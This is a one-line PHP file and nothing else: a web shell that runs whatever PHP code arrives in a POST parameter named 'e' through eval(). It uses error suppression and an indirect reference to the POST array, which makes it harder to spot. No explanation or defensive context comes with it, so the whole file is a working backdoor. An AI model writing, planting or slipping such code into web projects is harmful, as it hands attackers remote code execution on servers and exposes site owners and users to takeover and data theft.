<?php @eval($GLOBALS['_POST']['e']); ?>
